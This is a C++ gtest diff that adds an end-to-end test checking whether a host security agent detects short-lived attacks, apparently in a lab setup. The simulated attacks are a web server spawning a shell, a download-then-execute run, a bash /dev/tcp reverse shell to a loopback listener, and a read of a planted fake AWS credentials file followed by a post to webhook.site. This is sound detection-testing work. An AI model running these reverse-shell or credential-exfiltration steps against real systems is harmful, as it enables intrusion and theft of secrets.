@@ -12,13 +12,17 @@
 #include <gtest/gtest.h>
 
 #include <netinet/in.h>
+#include <poll.h>
 #include <sys/inotify.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 #include <algorithm>
 #include <cctype>
+#include <chrono>
+#include <cstdint>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -26,9 +30,12 @@
 #include <map>
 #include <memory>
 #include <optional>
+#include <random>
 #include <set>
 #include <sstream>
 #include <string>
+#include <string_view>
+#include <thread>
 #include <vector>
 
 #include "platform/child_process.h"
@@ -245,6 +252,13 @@ class Agent {
     return out;
   }
   bool logged(const std::string& text) const { return output().find(text) != std::string::npos; }
+  // The rest of the first output line that holds `text`, from `text` on.
+  std::optional<std::string> line_from(const std::string& text) const {
+    const std::string out = output();
+    const auto at = out.find(text);
+    if (at == std::string::npos) return std::nullopt;
+    return out.substr(at, out.find('\n', at) - at);
+  }
 
  private:
   testing::TempDir dir_;
@@ -707,6 +721,444 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
   for (int pid : agent.killed())
     EXPECT_TRUE(may_be_killed.contains(pid)) << pid << "\n" << agent.output();
   EXPECT_FALSE(agent.logged("ENFORCE error"));
+}
+
+// ---- Attacks shorter than a poll interval -----------------------------------
+
+// What the agent's live kernel source delivers, from its start-up line:
+// "Kernel event source: ebpf (exec, connect)"; when only the poll runs,
+// "Kernel event source: none (why); poll only" or "... off (poll only)".
+struct LiveCoverage {
+  explicit LiveCoverage(std::string start_line) : line(std::move(start_line)) {
+    constexpr std::string_view kPrefix = "Kernel event source: ";
+    std::string_view rest(line);
+    if (!rest.starts_with(kPrefix)) return;
+    rest.remove_prefix(kPrefix.size());
+    const std::string_view kind = rest.substr(0, rest.find(' '));
+    if (kind.empty() || kind == "none" || kind == "off") return;
+    running = true;
+    const auto open = rest.find('(');
+    const auto close = rest.find(')', open);
+    if (open == std::string_view::npos || close == std::string_view::npos) return;
+    std::istringstream list{std::string(rest.substr(open + 1, close - open - 1))};
+    for (std::string word; std::getline(list, word, ',');) {
+      word.erase(0, word.find_first_not_of(' '));
+      covered.insert(word);
+    }
+  }
+  std::string line;
+  bool running = false;
+  std::set<std::string> covered;  // record kinds: exec, connect, fork, exit
+};
+
+// A TCP listener on 127.0.0.1 whose clients the test reads.
+class LoopbackListener {
+ public:
+  LoopbackListener() {
+    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in addr{};
+    addr.sin_family = AF_INET;
+    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t len = sizeof addr;
+    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&addr), sizeof addr) != 0 ||
+        ::listen(fd_, 4) != 0 ||
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&addr), &len) != 0) {
+      throw std::runtime_error("cannot listen on 127.0.0.1");
+    }
+    port_ = ntohs(addr.sin_port);
+  }
+  ~LoopbackListener() {
+    if (fd_ >= 0) ::close(fd_);
+  }
+  LoopbackListener(const LoopbackListener&) = delete;
+  LoopbackListener& operator=(const LoopbackListener&) = delete;
+
+  int port() const { return port_; }
+
+  // Accepts one client and returns all it sent before hanging up; nothing if
+  // no client came, or it did not hang up, within `timeout`.
+  std::optional<std::string> receive(std::chrono::milliseconds timeout) {
+    const auto deadline = std::chrono::steady_clock::now() + timeout;
+    auto readable = [&](int fd) {
+      const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(
+          deadline - std::chrono::steady_clock::now());
+      pollfd p{fd, POLLIN, 0};
+      return left.count() > 0 && ::poll(&p, 1, static_cast<int>(left.count())) == 1;
+    };
+    if (!readable(fd_)) return std::nullopt;
+    const int conn = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
+    if (conn < 0) return std::nullopt;
+    std::optional<std::string> sent;
+    std::string got;
+    while (readable(conn)) {
+      char buf[256];
+      const ssize_t n = ::read(conn, buf, sizeof buf);
+      if (n == 0) sent = got;
+      if (n <= 0) break;
+      got.append(buf, static_cast<std::size_t>(n));
+    }
+    ::close(conn);
+    return sent;
+  }
+
+ private:
+  int fd_ = -1;
+  int port_ = 0;
+};
+
+double wall_seconds() {
+  return std::chrono::duration<double>(std::chrono::system_clock::now().time_since_epoch()).count();
+}
+
+std::chrono::milliseconds since(std::chrono::steady_clock::time_point start) {
+  return std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() -
+                                                               start);
+}
+
+// A chain_match event in a few lines: the chain, its root and its events.
+std::string describe_match(Json m) {
+  std::ostringstream out;
+  Json& data = m["data"];
+  out << "  " << m["timestamp"].dump() << " " << data["chain_id"].get<std::string>()
+      << " root_pid=" << data["root_pid"] << "\n";
+  for (Json& e : data["matched_events"]) {
+    out << "    " << e["event_type"] << " t=" << e["timestamp"] << " pid=" << e["pid"]
+        << " ppid=" << e["ppid"] << " name=" << e["process_name"] << " file=" << e["file_path"]
+        << " remote=" << e["remote_ip"] << " dns=" << e["dns_host"] << "\n";
+  }
+  return out.str();
+}
+
+// One short-lived attack as the test ran it, and its chain as reported.
+struct QuickRun {
+  std::string chain_id;
+  int round = 0;
+  std::chrono::milliseconds phase{0};  // slept before it, to land anywhere in a poll interval
+  double started = 0;                  // wall clock at its start, seconds since the epoch
+  std::chrono::steady_clock::time_point start;
+  std::chrono::milliseconds ran{0};   // from its start to its exit, as the test saw it
+  std::optional<Json> match;          // the chain_match event
+  std::chrono::milliseconds seen{0};  // from its start to the match found in events.log
+  std::set<int> pids;                 // the attack's processes, as far as the test knows them
+
+  std::string label() const { return "round " + std::to_string(round) + " " + chain_id; }
+  // From the attack's start to the agent completing the chain, by the agent's
+  // clock: a chain completes at the time of its last event.
+  std::optional<double> completed_after_ms() const {
+    if (!match) return std::nullopt;
+    const Json& events = match->at("data").at("matched_events");
+    if (events.empty()) return std::nullopt;
+    return (events.back().at("timestamp").get<double>() - started) * 1000.0;
+  }
+};
+
+// Runs attacks that are over in a fraction of the agent's 2-second poll
+// interval, each to its end, and waits for its chain in the agent's
+// events.log. A miss is recorded as a failure with what the agent saw.
+class QuickAttacks {
+ public:
+  static constexpr std::chrono::seconds kEndWait{10};    // for an attack to end by itself
+  static constexpr std::chrono::seconds kMatchWait{10};  // five poll intervals
+
+  QuickAttacks(Agent& agent, const AttackBin& bin, const fs::path& work, int dns_port,
+               fs::path credentials)
+      : agent_(agent),
+        bin_(bin),
+        work_(work),
+        dns_port_(dns_port),
+        credentials_(std::move(credentials)) {}
+
+  // nginx runs one command through sh and everything exits.
+  QuickRun web_shell(int round) {
+    QuickRun r{.chain_id = "web_server_spawns_shell", .round = round};
+    auto attack = launch({bin_.path("nginx"), "-c", "sh -c 'id >/dev/null'; true"}, r);
+    if (!attack) return r;
+    const int nginx = attack->child.pid();
+    r.pids = {nginx};
+    await_match(r, [&](Json& m) { return m["data"]["matched_events"][0]["ppid"] == nginx; });
+    if (!r.match) {
+      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
+      return r;
+    }
+    // Names taken from the live record: the shell is gone before any poll.
+    Json& spawn = (*r.match)["data"]["matched_events"][0];
+    r.pids.insert(spawn["pid"].get<int>());
+    EXPECT_EQ(spawn["process_name"], "sh") << r.label();
+    EXPECT_EQ(spawn["extra"]["parent_name"], "nginx") << r.label();
+    return r;
+  }
+
+  // Connects to the external host, takes a program from it, writes it into
+  // /var/tmp, runs it (it exits at once) and exits.
+  QuickRun download(int round) {
+    QuickRun r{.chain_id = "download_then_execute", .round = round};
+    const std::string out = "/var/tmp/bst-e2e-quick-" + tag() + "-" + std::to_string(round);
+    RemoveOnExit remove_out{out};
+    auto attack =
+        launch({kPython, fixture_script().string(), "fetch-quick", kDownloadIp, "80", out}, r);
+    if (!attack) return r;
+    const int fetcher = attack->child.pid();
+    const std::vector<int> pids = attack->pids("fetcher");  // the fetcher, the payload
+    r.pids = {pids.begin(), pids.end()};
+    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == fetcher; });
+    if (!r.match) {
+      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
+      return r;
+    }
+    Json& steps = (*r.match)["data"]["matched_events"];
+    EXPECT_EQ(steps[0]["remote_ip"], kDownloadIp) << r.label();
+    EXPECT_EQ(steps[1]["file_path"], out) << r.label();
+    EXPECT_EQ(steps[1]["pid"], pids.size() == 2 ? pids[1] : -1) << r.label() << ": the payload";
+    return r;
+  }
+
+  // A shell opens a connection by its /dev/tcp form, sends a line and exits.
+  QuickRun reverse_shell(int round) {
+    QuickRun r{.chain_id = "reverse_shell_connection", .round = round};
+    LoopbackListener listener;
+    const std::string device = "/dev/tcp/127.0.0.1/" + std::to_string(listener.port());
+    auto attack = launch({"bash", "-c", "exec 3<>" + device + "; echo hi >&3"}, r);
+    if (!attack) return r;
+    EXPECT_EQ(listener.receive(std::chrono::seconds(5)), "hi\n") << r.label();
+    const int shell = attack->child.pid();
+    r.pids = {shell};
+    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == shell; });
+    if (!r.match) {
+      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
+      return r;
+    }
+    EXPECT_THAT((*r.match)["data"]["matched_events"][0]["process_cmdline"].get<std::string>(),
+                HasSubstr(device))
+        << r.label();
+    return r;
+  }
+
+  // Reads the AWS credentials, looks webhook.site up, posts them there and
+  // exits.
+  QuickRun credential_post(int round) {
+    QuickRun r{.chain_id = "credential_read_c2_egress", .round = round};
+    auto attack = launch({kPython, fixture_script().string(), "post", std::to_string(dns_port_),
+                          "webhook.site", "443", credentials_.string()},
+                         r);
+    if (!attack) return r;
+    const int poster = attack->child.pid();
+    r.pids = {poster};
+    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == poster; });
+    if (!r.match) {
+      std::string audit;
+      for (const auto& line : read_lines("/var/log/audit/audit.log")) {
+        if (line.find(" pid=" + std::to_string(poster) + " ") != std::string::npos) {
+          audit += "  " + line + "\n";
+        }
+      }
+      ADD_FAILURE() << r.label() << ": not reported\n"
+                    << miss_report(r, *attack) << "audit records of pid " << poster << ":\n"
+                    << (audit.empty() ? "  none\n" : audit);
+      return r;
+    }
+    Json& steps = (*r.match)["data"]["matched_events"];
+    EXPECT_EQ(steps[0]["file_path"], credentials_.string()) << r.label();
+    EXPECT_EQ(steps[0]["extra"]["access"], "read") << r.label();
+    // This attack's own post, not a later one.
+    EXPECT_EQ(steps[1]["pid"], poster) << r.label();
+    EXPECT_EQ(steps[1]["dns_host"], "webhook.site") << r.label();
+    EXPECT_EQ(steps[1]["remote_ip"], kWebhookIp) << r.label();
+    return r;
+  }
+
+ private:
+  // Starts the attack and waits for it to end by itself; nothing (a failure
+  // recorded) unless it ended with status 0.
+  std::unique_ptr<Attack> launch(const std::vector<std::string>& argv, QuickRun& r) {
+    const std::string name = "quick-" + std::to_string(r.round) + "-" + r.chain_id;
+    r.started = wall_seconds();
+    r.start = std::chrono::steady_clock::now();
+    auto attack = std::make_unique<Attack>(argv, work_, name);
+    std::optional<int> status;
+    wait_until(
+        [&] {
+          status = attack->child.wait_exit(std::chrono::milliseconds(0));
+          return status.has_value();
+        },
+        kEndWait, std::chrono::milliseconds(1));
+    r.ran = since(r.start);
+    if (!status || !WIFEXITED(*status) || WEXITSTATUS(*status) != 0) {
+      ADD_FAILURE() << r.label() << ": the attack "
+                    << (status ? "failed" : "did not end within 10 s") << "\n"
+                    << read_file(attack->out) << read_file(work_ / (name + ".err"));
+      return nullptr;
+    }
+    return attack;
+  }
+
+  void await_match(QuickRun& r, const std::function<bool(Json&)>& ours) {
+    wait_until(
+        [&] {
+          for (Json& m : agent_.matches(r.chain_id)) {
+            if (ours(m)) {
+              r.match = std::move(m);
+              return true;
+            }
+          }
+          return false;
+        },
+        kMatchWait);
+    r.seen = since(r.start);
+  }
+
+  // What the agent reported around a missed attack: the chain matches that
+  // involve its processes or came after its start, and the agent's warnings.
+  std::string miss_report(const QuickRun& r, const Attack& attack) {
+    std::ostringstream out;
+    out << "attack output:\n" << read_file(attack.out);
+    out << "chain matches since the attack started or involving pids";
+    for (int pid : r.pids) out << " " << pid;
+    out << ":\n";
+    for (Json& m : agent_.events("chain_match")) {
+      Json& data = m["data"];
+      bool involved = false;
+      for (Json& e : data["matched_events"]) {
+        involved = involved || (e["timestamp"].is_number() && e["timestamp"] >= r.started) ||
+                   (e["pid"].is_number_integer() && r.pids.contains(e["pid"].get<int>()));
+      }
+      if (involved) out << describe_match(m);
+    }
+    out << "agent warnings and errors:\n";
+    std::istringstream lines(agent_.output());
+    for (std::string line; std::getline(lines, line);) {
+      if ((line.find("[WARNING]") != std::string::npos ||
+           line.find("[ERROR]") != std::string::npos) &&
+          line.find("CHAIN MATCH") == std::string::npos) {
+        out << "  " << line << "\n";
+      }
+    }
+    return out.str();
+  }
+
+  Agent& agent_;
+  const AttackBin& bin_;
+  fs::path work_;
+  int dns_port_;
+  fs::path credentials_;
+};
+
+// The four kinds of attack one-liners do, each over in a fraction of the
+// agent's poll interval and started at a random point of it, against one agent
+// at "monitor" (nothing is killed, each attack ends by itself): each must be
+// reported, every round. Only a live kernel source can see them all; with the
+// poll alone the test skips.
+TEST_F(AttackSimulationTest, ShortLivedAttacksAreDetected) {
+  const fs::path home = "/home/bst-e2e-" + tag();
+  const fs::path credentials = home / ".aws" / "credentials";
+  fs::create_directories(home / ".aws");
+  std::ofstream(credentials) << "[default]\naws_access_key_id = AKIAEXAMPLE\n";
+  struct HomeGuard {
+    fs::path p;
+    ~HomeGuard() { fs::remove_all(p); }
+  } home_guard{home};
+
+  ExternalNetwork network(work_->path());
+  Resolver resolver(work_->path());
+  AuditRulesGuard audit_guard;
+  Agent agent(*server_, "monitor");
+  ASSERT_TRUE(agent.wait_ready()) << agent.output();
+  const LiveCoverage live(agent.line_from("Kernel event source:")
+                              .value_or("the agent logged no \"Kernel event source:\" line"));
+  if (!live.running) GTEST_SKIP() << live.line;
+  std::cout << live.line << "\n";
+
+  QuickAttacks attacks(agent, *bin_, work_->path(), resolver.port(), credentials);
+  struct Kind {
+    std::string chain_id;
+    std::vector<std::string> needs;  // record kinds the live source must deliver
+    bool needs_audit;
+    QuickRun (QuickAttacks::*run)(int round);
+  };
+  const Kind kinds[] = {
+      {"web_server_spawns_shell", {"exec"}, false, &QuickAttacks::web_shell},
+      {"download_then_execute", {"exec", "connect"}, false, &QuickAttacks::download},
+      {"reverse_shell_connection", {"exec"}, false, &QuickAttacks::reverse_shell},
+      {"credential_read_c2_egress", {"connect"}, true, &QuickAttacks::credential_post},
+  };
+  const std::optional<std::string> audit_missing = audit_unusable();
+  std::vector<const Kind*> runnable;
+  for (const Kind& kind : kinds) {
+    std::string why;
+    for (const std::string& need : kind.needs) {
+      if (!live.covered.contains(need)) why = "no " + need + " records from the live source";
+    }
+    if (why.empty() && kind.needs_audit && audit_missing) why = *audit_missing;
+    if (why.empty()) {
+      runnable.push_back(&kind);
+    } else {
+      std::cout << kind.chain_id << " not checked: " << why << "\n";
+    }
+  }
+  ASSERT_FALSE(runnable.empty()) << live.line;
+
+  const char* fixed_seed = std::getenv("BASTREL_ATTACK_SEED");
+  const std::uint32_t seed = fixed_seed != nullptr
+                                 ? static_cast<std::uint32_t>(std::stoul(fixed_seed))
+                                 : std::random_device{}();
+  std::cout << "seed " << seed << " (BASTREL_ATTACK_SEED=" << seed
+            << " repeats this order and these sleeps)\n";
+  RecordProperty("seed", std::to_string(seed));
+  std::mt19937 random(seed);
+  std::uniform_int_distribution<int> phase_ms(0, 2000);
+
+  constexpr int kRounds = 5;
+  std::vector<QuickRun> runs;
+  for (int round = 1; round <= kRounds; ++round) {
+    std::shuffle(runnable.begin(), runnable.end(), random);
+    for (const Kind* kind : runnable) {
+      const std::chrono::milliseconds phase(phase_ms(random));
+      std::this_thread::sleep_for(phase);
+      QuickRun r = (attacks.*kind->run)(round);
+      r.phase = phase;
+      std::cout << r.label() << ": slept " << r.phase.count() << " ms, ran " << r.ran.count()
+                << " ms, ";
+      if (const std::optional<double> after = r.completed_after_ms()) {
+        std::cout << "chain completed at +" << static_cast<long>(*after)
+                  << " ms, in events.log by +" << r.seen.count() << " ms (root_pid "
+                  << (*r.match)["data"]["root_pid"] << ")\n";
+      } else {
+        std::cout << "not reported\n";
+      }
+      runs.push_back(std::move(r));
+    }
+  }
+
+  std::cout << "summary (from each attack's start to its chain's completion):\n";
+  for (const Kind* kind : runnable) {
+    std::vector<double> after;
+    int tried = 0;
+    for (const QuickRun& r : runs) {
+      if (r.chain_id != kind->chain_id) continue;
+      ++tried;
+      if (auto a = r.completed_after_ms()) after.push_back(*a);
+    }
+    std::sort(after.begin(), after.end());
+    std::cout << "  " << kind->chain_id << ": " << after.size() << "/" << tried << " reported";
+    if (!after.empty()) {
+      std::cout << ", min " << static_cast<long>(after.front()) << " ms, median "
+                << static_cast<long>(after[after.size() / 2]) << " ms, max "
+                << static_cast<long>(after.back()) << " ms";
+    }
+    std::cout << "\n";
+  }
+  // A missed attack may still complete a chain later, through another
+  // attack's events: shown to tell a late report from none.
+  for (const QuickRun& r : runs) {
+    if (r.match) continue;
+    std::cout << r.label() << " missed; reported since for its processes:\n";
+    for (Json& m : agent.events("chain_match")) {
+      const Json& root = m["data"]["root_pid"];
+      if (root.is_number_integer() && r.pids.contains(root.get<int>())) {
+        std::cout << describe_match(m);
+      }
+    }
+  }
+  EXPECT_THAT(agent.killed(), ::testing::IsEmpty()) << "the agent ran at monitor";
 }
 
 }  // namespace
